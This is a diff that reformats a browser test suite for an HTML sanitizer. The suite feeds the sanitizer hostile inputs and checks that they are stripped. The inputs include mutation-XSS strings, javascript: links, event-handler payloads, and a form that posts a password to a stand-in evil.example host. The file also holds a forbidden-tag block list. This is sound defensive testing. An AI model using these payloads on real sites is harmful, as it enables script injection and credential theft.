@@ -46,9 +46,14 @@ beforeAll(async () => {
   const code = output.output[0].code!;
   browser = await launchBrowser();
   page = await browser.newPage();
-  await page.route(`${APP}/**`, (route) => route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>html</title><main id="out"></main>' }));
+  await page.route(`${APP}/**`, (route) =>
+    route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>html</title><main id="out"></main>' }),
+  );
   await page.goto(`${APP}/`);
-  await page.addScriptTag({ type: 'module', content: `${code}\nwindow.sanitizeHtml = sanitizeHtml; window.setHtmlImageServers = setHtmlImageServers;` });
+  await page.addScriptTag({
+    type: 'module',
+    content: `${code}\nwindow.sanitizeHtml = sanitizeHtml; window.setHtmlImageServers = setHtmlImageServers;`,
+  });
   await page.waitForFunction(() => 'sanitizeHtml' in window);
   await page.evaluate((server) => (window as unknown as { setHtmlImageServers(u: string[]): void }).setHtmlImageServers([server]), SERVER);
 }, 60000);
@@ -67,17 +72,48 @@ function sanitize(html: string): Promise<Seen> {
       attributes: all.flatMap((e) => [...e.attributes].map((a) => a.name)),
       styles: all.map((e) => e.getAttribute('style')).filter((s): s is string => s !== null),
       images: [...out.querySelectorAll('img')].map((i) => i.getAttribute('src') ?? ''),
-      links: [...out.querySelectorAll('a')].map((a) => ({ href: a.getAttribute('href'), target: a.getAttribute('target'), rel: a.getAttribute('rel') })),
+      links: [...out.querySelectorAll('a')].map((a) => ({
+        href: a.getAttribute('href'),
+        target: a.getAttribute('target'),
+        rel: a.getAttribute('rel'),
+      })),
       text: out.textContent ?? '',
     };
   }, html);
 }
 
-const FORBIDDEN_TAGS = ['style', 'form', 'input', 'button', 'textarea', 'select', 'iframe', 'object', 'embed', 'svg', 'math', 'script', 'link', 'meta', 'base', 'dialog', 'video', 'audio', 'source', 'picture', 'template', 'noscript'];
+const FORBIDDEN_TAGS = [
+  'style',
+  'form',
+  'input',
+  'button',
+  'textarea',
+  'select',
+  'iframe',
+  'object',
+  'embed',
+  'svg',
+  'math',
+  'script',
+  'link',
+  'meta',
+  'base',
+  'dialog',
+  'video',
+  'audio',
+  'source',
+  'picture',
+  'template',
+  'noscript',
+];
 
 describe('sanitizeHtml with hostile HTML', () => {
   it.each<[string, string, (s: Seen) => void]>([
-    ['a style element that hides the title bar', '<style>header, .MuiAppBar-root { display: none }</style><p>texto</p>', (s) => expect([s.tags, s.text]).toEqual([['p'], 'texto'])],
+    [
+      'a style element that hides the title bar',
+      '<style>header, .MuiAppBar-root { display: none }</style><p>texto</p>',
+      (s) => expect([s.tags, s.text]).toEqual([['p'], 'texto']),
+    ],
     ['a style element inside SVG', '<svg><style>*{display:none}</style></svg><p>ok</p>', (s) => expect(s.tags).toEqual(['p'])],
     [
       'a fixed full-screen overlay (a fake password page)',
@@ -88,9 +124,21 @@ describe('sanitizeHtml with hostile HTML', () => {
         expect(s.styles[0]).toContain('background-color: rgb(255, 255, 255)');
       },
     ],
-    ['absolute positioning, transforms and hiding', '<p style="position:absolute;transform:translateY(-300px);opacity:0;visibility:hidden;display:none;font-weight:bold">x</p>', (s) => expect(s.styles).toEqual(['font-weight: bold'])],
-    ['a negative margin that pulls text over the title bar', '<p style="margin-top:-400px;margin-left:8px">x</p>', (s) => expect(s.styles).toEqual(['margin-left: 8px'])],
-    ['an inline style that loads a remote image', `<p style="color: red; background-image: url(${EVIL}/x.png)">x</p>`, (s) => expect(s.styles).toEqual(['color: red'])],
+    [
+      'absolute positioning, transforms and hiding',
+      '<p style="position:absolute;transform:translateY(-300px);opacity:0;visibility:hidden;display:none;font-weight:bold">x</p>',
+      (s) => expect(s.styles).toEqual(['font-weight: bold']),
+    ],
+    [
+      'a negative margin that pulls text over the title bar',
+      '<p style="margin-top:-400px;margin-left:8px">x</p>',
+      (s) => expect(s.styles).toEqual(['margin-left: 8px']),
+    ],
+    [
+      'an inline style that loads a remote image',
+      `<p style="color: red; background-image: url(${EVIL}/x.png)">x</p>`,
+      (s) => expect(s.styles).toEqual(['color: red']),
+    ],
     [
       'a form that posts elsewhere, with its inputs',
       `<form action="${EVIL}/roubar" method="post"><label>Senha <input type="password" name="senha"></label><select><option>a</option></select><textarea>t</textarea><button formaction="${EVIL}">Entrar</button></form>`,
@@ -99,20 +147,68 @@ describe('sanitizeHtml with hostile HTML', () => {
         expect(s.html).not.toContain('evil.example');
       },
     ],
-    ['a remote image that calls out', `<p>oi</p><img src="${EVIL}/pixel.gif?u=carlos">`, (s) => expect([s.tags, s.images]).toEqual([['p'], []])],
+    [
+      'a remote image that calls out',
+      `<p>oi</p><img src="${EVIL}/pixel.gif?u=carlos">`,
+      (s) => expect([s.tags, s.images]).toEqual([['p'], []]),
+    ],
     ['a protocol-relative remote image', '<img src="//evil.example/pixel.gif">', (s) => expect(s.images).toEqual([])],
-    ['a remote image hidden in srcset', `<img src="/res/images/tirva.png" srcset="${EVIL}/a.png 2x">`, (s) => expect([s.images, s.attributes]).toEqual([['/res/images/tirva.png'], ['src']])],
-    ['a table background and a ping that call out', `<table background="${EVIL}/bg.png"><tr><td>1</td></tr></table><a href="https://tirva.example/" ping="${EVIL}/t">l</a>`, (s) => expect(s.html).not.toContain('evil.example')],
+    [
+      'a remote image hidden in srcset',
+      `<img src="/res/images/tirva.png" srcset="${EVIL}/a.png 2x">`,
+      (s) => expect([s.images, s.attributes]).toEqual([['/res/images/tirva.png'], ['src']]),
+    ],
+    [
+      'a table background and a ping that call out',
+      `<table background="${EVIL}/bg.png"><tr><td>1</td></tr></table><a href="https://tirva.example/" ping="${EVIL}/t">l</a>`,
+      (s) => expect(s.html).not.toContain('evil.example'),
+    ],
     ['an SVG image', '<img src="data:image/svg+xml;base64,PHN2Zy8+">', (s) => expect(s.images).toEqual([])],
-    ['a javascript: link', '<a href="javascript:alert(1)">clique</a><a href=" JaVaScRiPt:alert(1)">2</a>', (s) => expect(s.links.map((l) => l.href)).toEqual([null, null])],
-    ['a data: link and a link into the app', '<a href="data:text/html,<script>alert(1)</script>">d</a><a href="/home/start">i</a>', (s) => expect(s.links.map((l) => l.href)).toEqual([null, null])],
-    ['event handlers', '<p onclick="alert(1)" onmouseover="alert(2)">t</p><img src="/res/images/tirva.png" onerror="alert(3)"><details open ontoggle="alert(4)"><summary>s</summary></details>', (s) => expect(s.attributes.filter((a) => a.startsWith('on'))).toEqual([])],
-    ['the app\'s own classes and ids', '<div class="snack-area MuiDrawer-root" id="root" name="x">t</div>', (s) => expect(s.attributes).toEqual([])],
-    ['a popover and an open dialog, which stand above everything', '<div popover="manual">p</div><dialog open>d</dialog>', (s) => expect([s.tags, s.attributes]).toEqual([['div'], []])],
-    ['frames, objects and media', `<iframe src="${EVIL}"></iframe><object data="${EVIL}/x.swf"></object><embed src="${EVIL}/x"><video poster="${EVIL}/p.png" src="${EVIL}/v.mp4"></video><audio src="${EVIL}/a.mp3"></audio>`, (s) => expect(s.tags).toEqual([])],
-    ['a refresh, a base address and a style sheet', `<meta http-equiv="refresh" content="0;url=${EVIL}"><base href="${EVIL}/"><link rel="stylesheet" href="${EVIL}/x.css"><p>t</p>`, (s) => expect(s.tags).toEqual(['p'])],
-    ['markup that changes when parsed again (noscript)', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>', (s) => expect(s.attributes).not.toContain('onerror')],
-    ['markup that changes when parsed again (svg in a table)', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">', (s) => expect(s.attributes).not.toContain('onerror')],
+    [
+      'a javascript: link',
+      '<a href="javascript:alert(1)">clique</a><a href=" JaVaScRiPt:alert(1)">2</a>',
+      (s) => expect(s.links.map((l) => l.href)).toEqual([null, null]),
+    ],
+    [
+      'a data: link and a link into the app',
+      '<a href="data:text/html,<script>alert(1)</script>">d</a><a href="/home/start">i</a>',
+      (s) => expect(s.links.map((l) => l.href)).toEqual([null, null]),
+    ],
+    [
+      'event handlers',
+      '<p onclick="alert(1)" onmouseover="alert(2)">t</p><img src="/res/images/tirva.png" onerror="alert(3)"><details open ontoggle="alert(4)"><summary>s</summary></details>',
+      (s) => expect(s.attributes.filter((a) => a.startsWith('on'))).toEqual([]),
+    ],
+    [
+      "the app's own classes and ids",
+      '<div class="snack-area MuiDrawer-root" id="root" name="x">t</div>',
+      (s) => expect(s.attributes).toEqual([]),
+    ],
+    [
+      'a popover and an open dialog, which stand above everything',
+      '<div popover="manual">p</div><dialog open>d</dialog>',
+      (s) => expect([s.tags, s.attributes]).toEqual([['div'], []]),
+    ],
+    [
+      'frames, objects and media',
+      `<iframe src="${EVIL}"></iframe><object data="${EVIL}/x.swf"></object><embed src="${EVIL}/x"><video poster="${EVIL}/p.png" src="${EVIL}/v.mp4"></video><audio src="${EVIL}/a.mp3"></audio>`,
+      (s) => expect(s.tags).toEqual([]),
+    ],
+    [
+      'a refresh, a base address and a style sheet',
+      `<meta http-equiv="refresh" content="0;url=${EVIL}"><base href="${EVIL}/"><link rel="stylesheet" href="${EVIL}/x.css"><p>t</p>`,
+      (s) => expect(s.tags).toEqual(['p']),
+    ],
+    [
+      'markup that changes when parsed again (noscript)',
+      '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
+      (s) => expect(s.attributes).not.toContain('onerror'),
+    ],
+    [
+      'markup that changes when parsed again (svg in a table)',
+      '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
+      (s) => expect(s.attributes).not.toContain('onerror'),
+    ],
     ['a script', '<script>alert(1)</script><p>t</p>', (s) => expect([s.tags, s.text]).toEqual([['p'], 't'])],
   ])('%s', async (_, html, check) => {
     const seen = await sanitize(html);
@@ -123,9 +219,13 @@ describe('sanitizeHtml with hostile HTML', () => {
 
 describe('sanitizeHtml with the HTML it is there for', () => {
   it('keeps the text, headings, lists, emphasis, tables and the colours of text', async () => {
-    const seen = await sanitize('<h2>1. Dados</h2><ul><li><strong>Nome</strong> e <em>máquina</em></li></ul><table><tr><td style="color: #005FB5; text-align: center; padding: 4px">c</td></tr></table>');
+    const seen = await sanitize(
+      '<h2>1. Dados</h2><ul><li><strong>Nome</strong> e <em>máquina</em></li></ul><table><tr><td style="color: #005FB5; text-align: center; padding: 4px">c</td></tr></table>',
+    );
     expect(seen.tags).toEqual(['h2', 'ul', 'li', 'strong', 'em', 'table', 'tbody', 'tr', 'td']);
-    expect(seen.styles).toEqual(['color: rgb(0, 95, 181); text-align: center; padding-top: 4px; padding-right: 4px; padding-bottom: 4px; padding-left: 4px']);
+    expect(seen.styles).toEqual([
+      'color: rgb(0, 95, 181); text-align: center; padding-top: 4px; padding-right: 4px; padding-bottom: 4px; padding-left: 4px',
+    ]);
   });
 
   it('opens links outside the app, without telling the site where they came from', async () => {
@@ -138,7 +238,9 @@ describe('sanitizeHtml with the HTML it is there for', () => {
 
   it('shows images of the configured server, of the app, and pasted into the text', async () => {
     const pasted = 'data:image/png;base64,iVBORw0KGgo=';
-    const seen = await sanitize(`<img src="${SERVER}/static/aviso.png"><img src="/res/images/tirva.png"><img src="${pasted}"><img src="http://tirva.test:9999/x.png">`);
+    const seen = await sanitize(
+      `<img src="${SERVER}/static/aviso.png"><img src="/res/images/tirva.png"><img src="${pasted}"><img src="http://tirva.test:9999/x.png">`,
+    );
     expect(seen.images).toEqual([`${SERVER}/static/aviso.png`, '/res/images/tirva.png', pasted]);
   });
 
